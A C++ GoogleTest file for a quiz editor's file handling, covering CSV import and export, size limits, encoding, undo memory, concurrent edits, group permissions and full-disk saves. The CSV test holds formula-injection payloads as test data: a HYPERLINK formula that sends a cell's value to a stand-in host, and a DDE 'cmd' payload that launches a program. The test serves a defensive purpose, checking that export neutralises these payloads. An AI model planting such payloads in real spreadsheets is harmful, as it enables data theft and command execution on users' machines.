// SPDX-License-Identifier: GPL-3.0-or-later
// The question editor's files as a teacher meets them: what a real export holds and what an
// import takes, through the editor's own windows on the offscreen platform.

#include "UiTestSupport.h"

#include "fakes/FullDisk.h"
#include "fakes/TeachersGroup.h"
#include "ui/windows/QuestionEditor.h"

#include <QElapsedTimer>
#include <QLineEdit>
#include <QPointer>
#include <QProcess>
#include <QTableWidget>

#include <gmock/gmock.h>

#include <algorithm>
#include <filesystem>
#include <string>
#include <vector>

#include <sys/mount.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

namespace heartpost::testing {
namespace {

namespace fs = std::filesystem;
using ::testing::HasSubstr;

// A question file of `count` whole questions, the first question `first` when given.
std::string Quiz(int count, const std::string& first = {})
{
    // `first` replaces the whole text of question 0, so callers bring their own question mark; an
    // empty one falls back to the numbered text. A question is five CRLF-ended lines (question,
    // right answer, three wrong ones), so Quiz(2) gives ten lines. Tests compare saved files with
    // this output byte for byte.
    std::string text;
    for (int i = 0; i < count; ++i)
        text += (i == 0 && !first.empty() ? first : "Question number " + std::to_string(i) + "?") +
                "\r\nRight\r\nWrong one\r\nWrong two\r\nWrong three\r\n";
    return text;
}

// On Linux ru_maxrss is the highest resident size the process has reached so far, in kilobytes,
// and it does not fall when memory is freed. The tests therefore read it before and after the work
// and limit the growth; work that stays under an earlier peak adds 0.
long PeakKilobytes()
{
    rusage usage{};
    ::getrusage(RUSAGE_SELF, &usage);
    return usage.ru_maxrss;
}

QString Q(const std::string& path)
{
    return QString::fromStdString(path);
}

// GoogleTest builds a new fixture for each test, so a test starts with its own editor, folder and
// list of seen messages. The file dialogs are replaced by callbacks that return fileToOpen and
// fileToSave; they read the members when called, so a test can set the path after the editor
// exists.
class QuizFileAccessTest : public ::testing::Test {
protected:
    QuizFileAccessTest()
        : editor(new QuestionEditor([] { return std::string("Hpt.qtn"); },
                                    [](const std::string&, const std::string&) {}, nullptr,
                                    EditorDialogs{[this](QWidget&, const QString&, const QString&,
                                                         const QString&) { return fileToOpen; },
                                                  [this](QWidget&, const QString&, const QString&,
                                                         const QString&) { return fileToSave; },
                                                  {}}))
    {
        editor->show();
    }
    // Deleting here, before the members are destroyed, means the callbacks and the folder the
    // editor may use still exist while it goes. The QPointer is null if the window was already
    // deleted, and deleting null does nothing.
    ~QuizFileAccessTest() override { delete editor.data(); }

    TempFolder folder{true};
    // `seen` collects the message boxes that came up and `choices` holds the buttons to answer
    // with. Tests that run several cases clear `seen` first so that counts and seen[0] belong to
    // the current case.
    ModalCloser closer;
    QString fileToOpen;
    QString fileToSave;
    QPointer<QuestionEditor> editor;
};

// Follows cells a spreadsheet would run as formulas through import, export and import again.
// Export puts an apostrophe before text starting with =, +, - or @, and import takes it off, so
// the second import must equal the first.
TEST_F(QuizFileAccessTest, FormulaCellsAreExportedAsTextAndImportedAsTheyWere)
{
    const std::string csv =
        "Question,Right answer,Wrong 1,Wrong 2,Wrong 3\r\n"
        "\"=HYPERLINK(\"\"http://x.example/?\"\"&B2,\"\"Click for the answer\"\")\",-5,"
        "+cmd|' /C calc'!A0,@SUM(1+1),'=marked\r\n";
    ASSERT_TRUE(editor->importSpreadsheet(Q(folder.write("sheet.csv", csv))));
    ASSERT_EQ(editor->records().size(), 1u);
    const std::vector<QuestionRecord> imported = editor->records();
    EXPECT_EQ(imported[0].lines[0],
              "=HYPERLINK(\"http://x.example/?\"&B2,\"Click for the answer\")");
    // The sheet held '=marked; the apostrophe is the text mark and is dropped on import. Export
    // adds it back, which is why the same cell reads '=marked again below.
    EXPECT_EQ(imported[0].lines[4], "=marked");

    ASSERT_TRUE(editor->exportSpreadsheet(Q(folder.file("out.csv"))));
    const std::string exported = folder.read("out.csv");
    // This cell contains quotes and a comma, so it is quoted in the file, and the apostrophe has
    // to stand inside the opening quote to be part of the cell's text.
    EXPECT_THAT(exported, HasSubstr("\"'=HYPERLINK(\"\"http://x.example/?\"\"&B2,"));
    EXPECT_THAT(exported, HasSubstr(",'-5,'+cmd|' /C calc'!A0,'@SUM(1+1),'=marked\r\n"));
    ASSERT_TRUE(editor->importSpreadsheet(Q(folder.file("out.csv"))));
    ASSERT_EQ(editor->records().size(), 1u);
    EXPECT_EQ(editor->records()[0].lines, imported[0].lines);
    EXPECT_TRUE(closer.seen.empty());
}

TEST_F(QuizFileAccessTest, AStrayQuoteInAnImportIsNamedByItsLineAndNothingIsTaken)
{
    // The quote opened on the third line, counting the header as the first, is not closed, so a
    // CSV reader would take the 1,000 rows added below as part of that one cell. The message must
    // name the line where the quote starts, not the end of the file where it is missed.
    std::string csv = "Question,Right answer,Wrong 1,Wrong 2,Wrong 3\r\n"
                      "Which is the largest ocean?,Pacific,Atlantic,Indian,Arctic\r\n"
                      "\"Which planet is red?,Mars,Venus,Jupiter,Saturn\r\n";
    for (int i = 0; i < 1000; ++i)
        csv += "Question number " + std::to_string(i) + "?,Yes,No,Maybe,Never\r\n";
    editor->startNewQuiz();
    const std::vector<QuestionRecord> before = editor->records();
    EXPECT_FALSE(editor->importSpreadsheet(Q(folder.write("sheet.csv", csv))));
    ASSERT_EQ(closer.seen.size(), 1u);
    EXPECT_THAT(closer.seen[0].text.toStdString(), HasSubstr("Line 3 "));
    EXPECT_THAT(closer.seen[0].text.toStdString(), HasSubstr("nothing was imported"));
    EXPECT_EQ(editor->records().size(), before.size());
}

// A line longer than the game reads was saved cut at 65,536 bytes, with "0 errors, 1
// warning" and nothing about the cut.
TEST_F(QuizFileAccessTest, ALineLongerThanTheGameReadsOpensReadOnlyAndIsNeverSavedCut)
{
    // 70,000 letters and the question mark make the 70,001 bytes the message must quote.
    const std::string text = Quiz(3, std::string(70'000, 'q') + "?");
    const std::string path = folder.write("long.qtn", text);
    ASSERT_TRUE(editor->openFile(Q(path)));
    ASSERT_EQ(closer.seen.size(), 1u);
    EXPECT_THAT(closer.seen[0].text.toStdString(), HasSubstr("70,001 bytes long"));
    EXPECT_THAT(closer.seen[0].text.toStdString(), HasSubstr("read only"));
    EXPECT_FALSE(editor->readOnlyReason().isEmpty());
    EXPECT_EQ(editor->table()->editTriggers(), QAbstractItemView::NoEditTriggers);

    // Read only covers the quiz, not just its path: saving under another name is refused too,
    // since that copy would also be cut. The file must stay byte for byte as it was and no new one
    // may appear.
    EXPECT_FALSE(editor->saveTo(Q(path)));
    EXPECT_FALSE(editor->saveTo(Q(folder.file("elsewhere.qtn"))));
    EXPECT_EQ(folder.read("long.qtn"), text);
    EXPECT_FALSE(fs::exists(folder.file("elsewhere.qtn")));
    // Another quiz opened afterwards is the teacher's to edit and save again.
    ASSERT_TRUE(editor->openFile(Q(folder.write("short.qtn", Quiz(2)))));
    // The read-only state belongs to the file that was open, so opening a good one has to clear
    // it.
    EXPECT_TRUE(editor->readOnlyReason().isEmpty());
    EXPECT_TRUE(editor->saveTo(Q(folder.file("short.qtn"))));
}

TEST_F(QuizFileAccessTest, FilesTooLargeOrOfTooManyLinesAreRefusedBeforeTheyCostMemory)
{
    // `make` writes the file and returns its path, and is called inside the loop so that a file is
    // created just before its own case. `told` is the part of the message that proves which limit
    // refused it.
    struct Case {
        const char* what;
        std::function<std::string()> make;
        const char* told;
    };
    const Case cases[] = {
        {"a 17.8 MB quiz, told by its size before it is read",
         [&] {
             const std::string path = folder.write("big.qtn", Quiz(6));
             // Growing the file pads it with zero bytes without building them in memory here.
             // 17,800,000 / 1,048,576 is 16.98, which the message rounds to 17.0 MB.
             fs::resize_file(path, 17'800'000);
             return path;
         },
         "17.0 MB, more than the 16.0 MB"},
        {"15 MB of line ends",
         [&] { return folder.write("newlines.qtn", std::string(15'000'000, '\n')); },
         "3000000 questions, far more than"},
    };
    // For the second case, 15,000,000 line ends at five lines a question give the 3,000,000
    // questions in the message. That file is under the 16.0 MB limit, so its size alone does not
    // refuse it.
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        closer.seen.clear();
        const std::string path = c.make();
        // Read after make(), so the 15 MB string built for the test is already in the peak and is
        // not charged to openFile.
        const long before = PeakKilobytes();
        EXPECT_FALSE(editor->openFile(Q(path)));
        EXPECT_LT(PeakKilobytes() - before, 64 * 1024) << "kilobytes more at the peak";
        ASSERT_EQ(closer.seen.size(), 1u);
        EXPECT_THAT(closer.seen[0].text.toStdString(), HasSubstr(c.told));
    }
    const std::string sheet = folder.write("big.csv", "Question,Right answer\r\n");
    // The spreadsheet import has the same 16.0 MB limit as openFile: 20 * 1024 * 1024 bytes is
    // exactly 20.0 MB.
    fs::resize_file(sheet, 20 * 1024 * 1024);
    closer.seen.clear();
    EXPECT_FALSE(editor->importSpreadsheet(Q(sheet)));
    ASSERT_EQ(closer.seen.size(), 1u);
    EXPECT_THAT(closer.seen[0].text.toStdString(), HasSubstr("20.0 MB, more than the 16.0 MB"));
}

// The cell editor's own limit cut a cell of more than 32,767 characters as soon as it
// opened, with no typing at all.
TEST_F(QuizFileAccessTest, ACellAsLongAsTheGameReadsStaysWholeInItsEditorAndTakesKeysQuickly)
{
    std::string longest;
    // The loop stops with the text at most one byte short of the limit, and the resize fills the
    // last 0 to 5 bytes with 'w'. With the "?" added below, the line is exactly kMaxKeptLineBytes
    // long, the longest that opens without a message.
    while (longest.size() + 6 < kMaxKeptLineBytes)
        longest += "words ";
    longest.resize(kMaxKeptLineBytes - 1, 'w');
    // As many questions as the editor opens, the first as long as the game reads.
    const std::string path = folder.write("wide.qtn", Quiz(1000, longest + "?"));
    ASSERT_TRUE(editor->openFile(Q(path)));
    ASSERT_TRUE(closer.seen.empty());
    QTableWidget* table = editor->table();
    table->setCurrentCell(0, 0);
    table->editItem(table->item(0, 0));
    auto* line = table->findChild<QLineEdit*>(QStringLiteral("cellEditor"));
    ASSERT_NE(line, nullptr);
    // The text is plain ASCII, so characters and bytes count the same.
    EXPECT_EQ(line->text().size(), static_cast<qsizetype>(kMaxKeptLineBytes));
    // Puts the cursor after the last character with nothing selected, so a Backspace removes one
    // character and not the whole cell.
    line->end(false);
    // The middle of seven keystrokes: a machine busy with other work slows one or two.
    std::vector<qint64> times;
    QElapsedTimer timer;
    for (int i = 0; i < 7; ++i) {
        QKeyEvent backspace(QEvent::KeyPress, Qt::Key_Backspace, Qt::NoModifier);
        timer.start();
        QApplication::sendEvent(line, &backspace);
        times.push_back(timer.elapsed());
    }
    std::sort(times.begin(), times.end());
    // Sorted, times[3] is the middle of the seven, so up to three slow keystrokes do not fail the
    // test.
    EXPECT_LT(times[3], 50) << "milliseconds for one keystroke";
    QKeyEvent enter(QEvent::KeyPress, Qt::Key_Return, Qt::NoModifier);
    QApplication::sendEvent(line, &enter);
    // Lets queued events run, so that the commit started by Return has reached the records before
    // they are read.
    QApplication::processEvents();
    // Seven Backspaces take off the "?" and then the last six characters of `longest`.
    EXPECT_EQ(editor->records()[0].lines[0], longest.substr(0, longest.size() - 6));
    ASSERT_TRUE(editor->saveTo(Q(path)));
    EXPECT_EQ(folder.read("wide.qtn"), Quiz(1000, longest.substr(0, longest.size() - 6)));
}

// The history kept two whole copies of the quiz a change: 691 MB after 1,000 edits of a
// 1,000-question quiz.
TEST_F(QuizFileAccessTest, TheUndoHistoryKeepsTheChangesNotCopiesOfTheQuiz)
{
    ASSERT_TRUE(editor->openFile(Q(folder.write("many.qtn", Quiz(1000)))));
    const long before = PeakKilobytes();
    for (int i = 0; i < 1000; ++i)
        editor->table()->item(i, 1)->setText(QStringLiteral("Right, edited %1").arg(i));
    EXPECT_EQ(editor->undoStack().count(), 1000);
    // 4 MB over 1,000 edits is about 4 KB a step. One copy of this quiz's text is about 64 KB, so
    // a history that kept a copy a step would go far over.
    EXPECT_LT(editor->undoHistoryBytes(), 4u * 1024 * 1024);
    EXPECT_LT(PeakKilobytes() - before, 100 * 1024) << "kilobytes more at the peak";
    // Every step still undoes and redoes exactly.
    editor->undoStack().setIndex(0);
    // Index 0 undoes the 1,000 steps back to the quiz as opened, which is also the clean state;
    // index 1000 redoes them. The first and last questions are checked because they were changed
    // by the first and last steps.
    EXPECT_EQ(editor->records()[999].lines[1], "Right");
    EXPECT_TRUE(editor->undoStack().isClean());
    editor->undoStack().setIndex(1000);
    EXPECT_EQ(editor->records()[999].lines[1], "Right, edited 999");
    EXPECT_EQ(editor->records()[0].lines[1], "Right, edited 0");
}

TEST_F(QuizFileAccessTest, AUtf16QuizIsTurnedIntoUtf8OnOpenAndSavedSo)
{
    const QString text = QString::fromUtf8(Quiz(3, "Was heißt \xC3\xA4hnlich?"));
    for (const bool bigEndian : {false, true}) {
        SCOPED_TRACE(bigEndian ? "big-endian, no mark" : "little-endian with its mark");
        closer.seen.clear();
        QByteArray wide;
        // Only the little-endian file gets a byte order mark (FF FE). The big-endian one has none,
        // so the editor has to recognise it by its contents.
        if (!bigEndian)
            wide = QByteArray("\xFF\xFE", 2);
        // Splits each UTF-16 unit into two bytes in the wanted order: 'W' (U+0057) becomes 57 00
        // little-endian and 00 57 big-endian.
        for (const QChar c : text) {
            const char high = static_cast<char>(c.unicode() >> 8);
            const char low = static_cast<char>(c.unicode() & 0xFF);
            wide += bigEndian ? QByteArray{&high, 1} + QByteArray{&low, 1}
                              : QByteArray{&low, 1} + QByteArray{&high, 1};
        }
        const std::string path = folder.write("wide.qtn", wide.toStdString());
        ASSERT_TRUE(editor->openFile(Q(path)));
        ASSERT_EQ(editor->records().size(), 3u);
        EXPECT_EQ(editor->records()[0].lines[0], "Was heißt \xC3\xA4hnlich?");
        EXPECT_EQ(editor->records()[2].lines[4], "Wrong three");
        ASSERT_EQ(closer.seen.size(), 1u);
        EXPECT_THAT(closer.seen[0].text.toStdString(), HasSubstr("turned it into UTF-8"));
        // Nothing was edited, but the file on disk is still UTF-16, so the quiz must count as
        // unsaved until it is written.
        EXPECT_FALSE(editor->undoStack().isClean()) << "the file is not yet what the table shows";
        ASSERT_TRUE(editor->saveTo(Q(path)));
        // The saved file is plain UTF-8 with the same CRLF line ends and no mark at its start.
        EXPECT_EQ(folder.read("wide.qtn"), text.toStdString());
    }
}

// A colleague added a question while the quiz was open; the save overwrote it without a word.
TEST_F(QuizFileAccessTest, AQuizChangedOnDiskSinceItWasReadAsksBeforeItIsSaved)
{
    // `choice` is the button pressed in the question, `fileAfter` says whose quiz the shared file
    // then holds, and `saved` is what saveTo returns. Saving elsewhere counts as saved; reloading
    // and cancelling do not.
    struct Case {
        const char* what;
        QMessageBox::StandardButton choice;
        const char* fileAfter;      // "mine" or "theirs"
        const char* elsewhereAfter; // "mine" or "none"
        bool saved;
    };
    const Case cases[] = {
        {"overwrite", QMessageBox::Save, "mine", "none", true},
        {"reload", QMessageBox::Reset, "theirs", "none", false},
        {"save elsewhere", QMessageBox::SaveAll, "theirs", "mine", true},
        {"cancel", QMessageBox::Cancel, "theirs", "none", false},
    };
    const std::string mine = Quiz(2, "Which is my question?");
    const std::string theirs = Quiz(3);
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        closer.seen.clear();
        // The "save elsewhere" case leaves this file behind, and the "cancel" case after it
        // expects none. Removing a file that is not there is no error.
        fs::remove(folder.file("elsewhere.qtn"));
        const std::string path = folder.write("shared.qtn", Quiz(2));
        ASSERT_TRUE(editor->openFile(Q(path)));
        editor->table()->item(0, 0)->setText(QStringLiteral("Which is my question?"));
        // The colleague's save: a new file renamed over the old one, one more question.
        folder.write("colleague.qtn", theirs);
        // The rename puts a different file under the same path, so the editor must notice a
        // replaced file and not just one rewritten in place.
        fs::rename(folder.file("colleague.qtn"), path);

        fileToSave = Q(folder.file("elsewhere.qtn"));
        closer.choices = {c.choice};
        EXPECT_EQ(editor->saveTo(Q(path)), c.saved);
        ASSERT_FALSE(closer.seen.empty());
        EXPECT_THAT(closer.seen[0].text.toStdString(), HasSubstr("changed on disk"));
        EXPECT_EQ(folder.read("shared.qtn"), std::string(c.fileAfter) == "mine" ? mine : theirs);
        EXPECT_EQ(fs::exists(folder.file("elsewhere.qtn")),
                  std::string(c.elsewhereAfter) == "mine");
        if (std::string(c.elsewhereAfter) == "mine") {
            EXPECT_EQ(folder.read("elsewhere.qtn"), mine);
        }
        if (c.choice == QMessageBox::Reset) {
            EXPECT_EQ(editor->records().size(), 3u) << "the colleague's quiz is shown";
        }
    }
    // Saved again with nothing changed on disk since its own save, nothing is asked.
    closer.seen.clear();
    const std::string path = folder.write("shared.qtn", Quiz(2));
    ASSERT_TRUE(editor->openFile(Q(path)));
    ASSERT_TRUE(editor->saveTo(Q(path)));
    // The first save changes the file itself, so the editor must remember the state it wrote;
    // otherwise this second save would ask about its own change.
    ASSERT_TRUE(editor->saveTo(Q(path)));
    EXPECT_TRUE(closer.seen.empty());
}

// A quiz of teacher A, group-writable in the group's folder, saved by teacher B became B's
// file with B's group, A was refused their own quiz, and a hard link to it was split.
TEST_F(QuizFileAccessTest, ASecondTeacherOfTheGroupSavesTheQuizKeepingItItsAuthors)
{
    TeachersGroup teachers;
    if (::geteuid() != 0)
        GTEST_SKIP() << "making the two teachers' accounts needs root, as CI runs";
    ASSERT_TRUE(teachers.made());
    fs::create_directory(folder.path() / "group");
    const fs::path shared = folder.path() / "group";
    ASSERT_EQ(::chown(shared.c_str(), teachers.first(), teachers.gid()), 0);
    // The set-group-ID bit gives new files in the folder the teachers' group, and the group may
    // write there.
    ASSERT_EQ(::chmod(shared.c_str(), 02775), 0);
    ::chmod(folder.path().c_str(), 0755);
    const std::string quiz = (shared / "fractions.qtn").string();
    folder.write("group/fractions.qtn", Quiz(2));
    ASSERT_EQ(::chown(quiz.c_str(), teachers.first(), teachers.gid()), 0);
    ASSERT_EQ(::chmod(quiz.c_str(), 0664), 0);
    fs::create_hard_link(quiz, shared / "this-week.qtn");
    struct stat before {};
    ASSERT_EQ(::stat(quiz.c_str(), &before), 0);

    for (const bool folderTakesNewFiles : {true, false}) {
        SCOPED_TRACE(folderTakesNewFiles ? "group folder" : "folder that takes no new file");
        if (!folderTakesNewFiles) {
            // Without group write the second teacher cannot create a file here, so a save by way
            // of a temporary file and a rename is impossible; the quiz itself is still 0664 and
            // can be written in place.
            ASSERT_EQ(::chmod(shared.c_str(), 0755), 0);
        }
        QProcess probe;
        probe.setProcessChannelMode(QProcess::MergedChannels);
        // Runs in the child process before the probe program starts, so only the probe becomes the
        // second teacher and the test stays root. _exit leaves without running the cleanup the
        // child copied from the test process.
        probe.setChildProcessModifier([&teachers] {
            if (!teachers.becomeSecond())
                ::_exit(99);
        });
        // A different question in each round keeps the second from passing on what the first one
        // saved.
        const std::string question =
            folderTakesNewFiles ? "What is a half of a half?" : "What is a third of a half?";
        probe.start(QStringLiteral(HEARTPOST_QUIZ_SAVE_PROBE),
                    {Q(quiz), QString::fromStdString(question)});
        ASSERT_TRUE(probe.waitForFinished(30000));
        EXPECT_EQ(probe.exitCode(), 0) << "1: not saved, 2: not opened, 99: not the teacher\n"
                                       << probe.readAll().toStdString();
        struct stat after {};
        ASSERT_EQ(::stat(quiz.c_str(), &after), 0);
        EXPECT_EQ(after.st_uid, teachers.first()) << "the quiz stays its author's";
        EXPECT_EQ(after.st_gid, teachers.gid());
        EXPECT_EQ(after.st_mode & 07777, 0664u);
        // The same inode means the quiz was written in place. A new file renamed over it would
        // have a new inode and would leave the hard link on the old contents.
        EXPECT_EQ(after.st_ino, before.st_ino);
        EXPECT_EQ(after.st_nlink, 2u) << "the hard link still names the quiz";
        EXPECT_EQ(folder.read("group/this-week.qtn"), Quiz(2, question));
    }
    // The author can still write their own quiz.
    const pid_t author = ::fork();
    if (author == 0) {
        // The order matters: once setuid has given up root, the process may no longer change its
        // groups. access() checks the real user, which setuid changes along with the effective one
        // when called by root.
        const gid_t groups[] = {teachers.gid()};
        if (::setgroups(1, groups) != 0 || ::setgid(teachers.gid()) != 0 ||
            ::setuid(teachers.first()) != 0)
            ::_exit(99);
        ::_exit(::access(quiz.c_str(), W_OK) == 0 ? 0 : 1);
    }
    int status = 0;
    ::waitpid(author, &status, 0);
    EXPECT_EQ(WEXITSTATUS(status), 0) << "1: the author may no longer write the quiz";
    ::chmod(shared.c_str(), 0775);
}

TEST_F(QuizFileAccessTest, ASaveToAFullDiskSaysTheDiskIsFullAndKeepsTheFileAsItWas)
{
    const fs::path disk = folder.path() / "disk";
    fs::create_directory(disk);
    // This test's process alone sees the small disk.
    ASSERT_TRUE(MountSmallDisk(disk, 64 * 1024)) << "needs root, as CI runs";
    const std::string quiz = Quiz(20);
    const std::string path = folder.write("disk/quiz.qtn", quiz);
    // The filler takes 56 KB of the 64 KB and leaves 8,192 bytes. The old quiz is 1,250 bytes and
    // the edited one 7,233, together 8,483, so the new version does not fit beside the old.
    folder.write("disk/filler", std::string(64 * 1024 - 8 * 1024, 'x'));
    ASSERT_TRUE(editor->openFile(Q(path)));
    const std::string more = std::string(6000, 'm') + "?";
    editor->table()->item(0, 0)->setText(QString::fromStdString(more));
    EXPECT_FALSE(editor->saveTo(Q(path)));
    ASSERT_EQ(closer.seen.size(), 1u);
    EXPECT_THAT(closer.seen[0].text.toStdString(), HasSubstr("The disk is full."));
    EXPECT_EQ(folder.read("disk/quiz.qtn"), quiz);
    // The two entries are the quiz and the filler, so a partly written temporary file would show
    // up as a third.
    EXPECT_EQ(std::distance(fs::directory_iterator(disk), fs::directory_iterator{}), 2)
        << "a new file was left on the disk";
    EXPECT_FALSE(editor->undoStack().isClean()) << "the quiz is still to be saved";
    ::umount(disk.c_str());
}

} // namespace
} // namespace heartpost::testing
